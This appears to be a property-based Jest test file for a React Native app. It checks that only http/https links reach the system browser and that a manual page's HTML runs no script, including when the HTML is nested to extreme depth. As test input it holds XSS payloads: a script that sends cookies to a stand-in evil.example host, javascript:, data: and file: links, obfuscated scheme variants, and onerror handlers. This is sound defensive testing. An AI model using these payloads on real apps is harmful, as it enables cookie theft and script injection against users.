/** @jest-environment ./test/hostile/rejectionEnvironment.js */
import { act, fireEvent, screen, waitFor } from '@testing-library/react-native';
import * as fc from 'fast-check';
// The test watches what reaches the platform's dialog and browser opener.
import { Alert, Image, Linking } from 'react-native';

import { loadInBrowser } from '../../ui/platform/browser';
import { HostileServer, hostileRun } from './hostileRun';
import { SIGNED_IN_WITH_EVERY_APP } from '../accounts';

const MISSING_LINK = 'Link nije ispravan!';

let alert: jest.SpyInstance;
let openURL: jest.SpyInstance;
beforeEach(() => {
  alert = jest.spyOn(Alert, 'alert').mockImplementation(() => undefined);
  openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
  // Both are jest.fn already under React Native's preset: spying hands back the same function, calls and all.
  alert.mockClear();
  openURL.mockClear();
});
afterEach(() => jest.restoreAllMocks());

/** Addresses of every kind: web ones, other schemes, and the same wrapped in what parsers forgive. */
const scheme = fc.constantFrom('http', 'https', 'HTTPS', 'javascript', 'JavaScript', 'data', 'file', 'intent', 'tel', 'sms', 'content', 'vbscript', 'blob', 'ftp', 'market', 'korvento');
const rest = fc.constantFrom('//korvento.example/a?b=1', 'alert(document.cookie)', '//evil.example/%0a', 'text/html,<script>alert(1)</script>', '///etc/passwd', '+38220123456', '');
/**
 * Characters that parsers treat differently. URL parsers following the WHATWG standard drop tabs
 * and newlines anywhere and strip leading control characters and spaces, while JavaScript's trim
 * also removes the no-break space and the byte order mark.
 */
const noise = fc.constantFrom('', ' ', '\t', '\n', '\u0000', '\u001f', '\u00a0', '\uFEFF', '  ');
/**
 * The first source puts noise before the scheme and after its second letter: a tab inside
 * "javascript" gives "ja", tab, "vascript:", which a forgiving parser reads as the scheme again.
 * The last source holds near misses, with a missing scheme or too few slashes.
 */
const address = fc.oneof(
  fc.tuple(noise, scheme, noise, rest).map(([before, name, inside, tail]) => `${before}${name.slice(0, 2)}${inside}${name.slice(2)}:${tail}`),
  fc.webUrl(),
  fc.string({ maxLength: 30 }),
  fc.constantFrom('', 'korvento.example', '//evil.example/', 'https:evil.example', 'http:/x'),
);

describe('the system browser gets web addresses only', () => {
  test('an address goes to the browser only when it reads http or https, as written; anything else gives the alert', async () => {
    await fc.assert(
      fc.asyncProperty(address, async (link) => {
        // Cleared for every address, since the checks below compare complete lists of calls and
        // not just the latest one.
        openURL.mockClear();
        alert.mockClear();
        // The function is called directly, without starting the app, which keeps 500 cases
        // affordable.
        await loadInBrowser(link);
        const opened = openURL.mock.calls.map(([url]) => url as string);
        // What the browser receives starts with the web scheme itself: no platform parser may read another one in it.
        for (const url of opened) expect(url).toMatch(/^https?:\/\//i);
        if (/^https?:\/\/[a-z0-9]/i.test(link)) expect(opened).toEqual([link]);
        // Exactly one of the two must happen: an opening without a dialog, or a single dialog
        // without an opening. An address that is dropped silently fails here.
        if (opened.length === 0) expect(alert.mock.calls).toEqual([[MISSING_LINK]]);
        else expect(alert).not.toHaveBeenCalled();
      }),
      { numRuns: 500 },
    );
  });

  test('a refusal of the system is only logged', async () => {
    // Replaces the successful answer set in beforeEach for this test.
    openURL.mockRejectedValue(new Error('No activity found'));
    const log = jest.spyOn(console, 'error').mockImplementation(() => undefined);
    // The await is itself a check: if the rejection of openURL escaped from loadInBrowser, the
    // test would fail on this line.
    await loadInBrowser('https://korvento.example/');
    expect(log).toHaveBeenCalledWith("Couldn't load page", expect.any(Error));
    expect(alert).not.toHaveBeenCalled();
  });
});

/**
 * Each link has its own label so the test can press it by text. The escaped brackets in the data:
 * link become real ones once the HTML is parsed. "Kraj" stands in the last paragraph, so seeing it
 * means the page was drawn to its end.
 */
const PAGE =
  '<h1>Uputstvo</h1>' +
  '<script>fetch("https://evil.example/?t=" + document.cookie)</script>' +
  '<p><a href="javascript:alert(document.cookie)">Skripta</a></p>' +
  '<p><a href=" JaVaScRiPt:alert(1)">Skripta s razmakom</a></p>' +
  '<p><a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">Podaci</a></p>' +
  '<p><a href="file:///data/user/0/me.korvento/files/store">Datoteka</a></p>' +
  '<p><a href="intent://scan/#Intent;scheme=zxing;end">Namjera</a></p>' +
  '<p><a href="https://korvento.example/pomoc">Pomoć</a></p>' +
  '<p onclick="alert(1)"><img src="x" onerror="alert(1)">Kraj</p>';

describe("the manual page's HTML runs nothing", () => {
  test('a script is neither run nor shown, script links give the alert, and only the web link opens', async () => {
    const server = new HostileServer().on('mobilna_aplikacija_uputstvo?preduzece_id=1', { status: 200, body: { data: { sadrzaj: PAGE } } });
    // The platform's image loader reports a size (jest-expo's stand-in predates the promise form).
    jest.spyOn(Image, 'getSize').mockImplementation((_uri, success) => {
      success?.(1, 1);
      return Promise.resolve({ width: 1, height: 1 });
    });
    await hostileRun(SIGNED_IN_WITH_EVERY_APP, server, async (app) => {
      await waitFor(() => expect(app.stack()).toEqual(['Početna']));
      fireEvent.press(await screen.findByRole('button', { name: 'Uputstvo' }));
      await screen.findByText('Kraj');
      // Both patterns occur only in the script and in link targets, neither of which may show up
      // as visible text.
      expect(screen.queryByText(/evil\.example|document\.cookie/)).toBeNull();

      // The dialog spy is cleared for each link so that each must raise its own. openURL is not
      // cleared, so it has to stay unused through the whole loop.
      for (const link of ['Skripta', 'Skripta s razmakom', 'Podaci', 'Datoteka', 'Namjera']) {
        alert.mockClear();
        fireEvent.press(screen.getByText(link));
        await act(async () => undefined);
        expect(openURL).not.toHaveBeenCalled();
        expect(alert.mock.calls).toEqual([[MISSING_LINK]]);
      }
      fireEvent.press(screen.getByText('Pomoć'));
      await act(async () => undefined);
      // Nothing was opened before this press, so the complete list of openings must be this one
      // address.
      expect(openURL.mock.calls).toEqual([['https://korvento.example/pomoc']]);
      // Nothing of the page reached out on its own: the manual is the only request it caused.
      expect(app.server.requests.map((request) => request.url).filter((url) => !url.startsWith('https://erp.example.test/api/webstrane'))).toEqual([]);
    });
  });
});

describe('a manual page nested deeper than any real one', () => {
  // Each row gives a label for the test name, the opening tags and how often they repeat. 33,333
  // times "<b>" makes 99,999 characters, while 3000 times the list pair nests 6000 elements.
  test.each([
    ['divisions', '<div>', 5000],
    ['bold runs', '<b>', 33_333],
    ['lists in lists', '<ul><li>', 3000],
  ])('of %s is drawn down to a depth, without taking the app down', async (_case, opening, levels) => {
    // The tags are never closed, so each one lies inside the one before and "Dno" ends up at the
    // very bottom. "Prije" is in a closed paragraph outside the nest and must be drawn whatever
    // happens to the depth.
    const page = `<p>Prije</p>${opening.repeat(levels)}Dno`;
    const server = new HostileServer().on('mobilna_aplikacija_uputstvo?preduzece_id=1', { status: 200, body: { data: { sadrzaj: page } } });
    await hostileRun(SIGNED_IN_WITH_EVERY_APP, server, async (app) => {
      await waitFor(() => expect(app.stack()).toEqual(['Početna']));
      fireEvent.press(await screen.findByRole('button', { name: 'Uputstvo' }));
      expect(await screen.findByText('Prije')).toBeOnTheScreen();
      // The manual screen must still be on top of the home screen, so the deep page did not throw
      // the user out of it.
      expect(app.stack()).toEqual(['Početna', 'Uputstvo']);
    });
  });
});
